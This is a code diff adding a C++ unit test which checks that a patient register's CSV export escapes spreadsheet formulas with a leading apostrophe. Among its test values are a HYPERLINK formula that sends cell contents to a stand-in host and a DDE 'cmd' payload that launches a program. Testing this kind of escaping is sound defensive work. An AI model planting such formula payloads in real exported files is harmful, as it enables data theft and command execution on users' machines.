@@ -306,6 +306,53 @@ TEST_P(RegisterStore, CsvReadsBackInPythonWithEveryCharacterAndNumberIntact)
     EXPECT_EQ(QString::fromStdString(ReadBytes(one.toStdString())).count(QStringLiteral("\r\n")), 2);
 }
 
+// A text a spreadsheet would run as a formula is written with a leading apostrophe; numbers,
+// negative ones too, and other texts stay as they are.
+TEST_P(RegisterStore, CsvTextsThatStartAFormulaAreWrittenAsText)
+{
+    struct Case {
+        const char* Stored;
+        const char* Exported;
+    };
+    const std::vector<Case> cases{
+        {"=HYPERLINK(\"http://x.example/?d=\"&A1,\"Ver\")", "'=HYPERLINK(\"http://x.example/?d=\"&A1,\"Ver\")"},
+        {"+cmd|'/C calc'!A0", "'+cmd|'/C calc'!A0"},
+        {"-2+3", "'-2+3"},
+        {"@SUMA(A1:A9)", "'@SUMA(A1:A9)"},
+        {"\t=1+1", "'\t=1+1"},
+        {"\r=1+1", "'\r=1+1"},
+        {"-12", "-12"},
+        {"-3,5", "-3,5"},
+        {"+34", "+34"},
+        {"-", "'-"},
+        {" =1+1", " =1+1"},
+        {"Ana = Eva", "Ana = Eva"},
+    };
+    std::vector<qint64> visits;
+    for (const Case& c : cases) {
+        TPatient patient{0, QString::fromUtf8(c.Stored), true, {}, QString::fromUtf8(c.Stored)};
+        TVisit visit = SampleVisit(0, Morning, 60, QString::fromUtf8(c.Stored));
+        Register->AddPatientWithVisit(patient, visit);
+        visits.push_back(patient.Id);
+    }
+    const QString file = QStringLiteral(ORVANTA_TEST_TMP "/register-formulas-%1.csv").arg(QString::fromStdString(GetParam().Name));
+    for (std::size_t i = 0; i < cases.size(); ++i) {
+        SCOPED_TRACE(cases[i].Stored);
+        Register->ExportCsv(file, QLocale::c(), visits[i]);
+        const ToolResult read = RunTool("python3 '" ORVANTA_SOURCE_DIR "/tests/register/read_csv.py' '" +
+                                        file.toStdString() + "' ','");
+        ASSERT_EQ(read.ExitCode, 0) << read.Output;
+        const QJsonArray rows = QJsonDocument::fromJson(QByteArray::fromStdString(read.Output)).object()[QStringLiteral("rows")].toArray();
+        ASSERT_EQ(rows.size(), 2);
+        const QJsonArray header = rows[0].toArray();
+        for (const char* heading : {"Nombre", "Historia", "Notas"}) {
+            const qsizetype column = header.toVariantList().indexOf(QString::fromUtf8(heading));
+            ASSERT_GE(column, 0) << heading;
+            EXPECT_EQ(rows[1].toArray()[column].toString().toStdString(), cases[i].Exported) << heading;
+        }
+    }
+}
+
 INSTANTIATE_TEST_SUITE_P(Sqlite, RegisterStore, testing::Values(SqliteEngineCase()), EngineCaseName);
 INSTANTIATE_TEST_SUITE_P(Postgres, RegisterStore, testing::Values(PostgresEngineCase()), EngineCaseName);
 
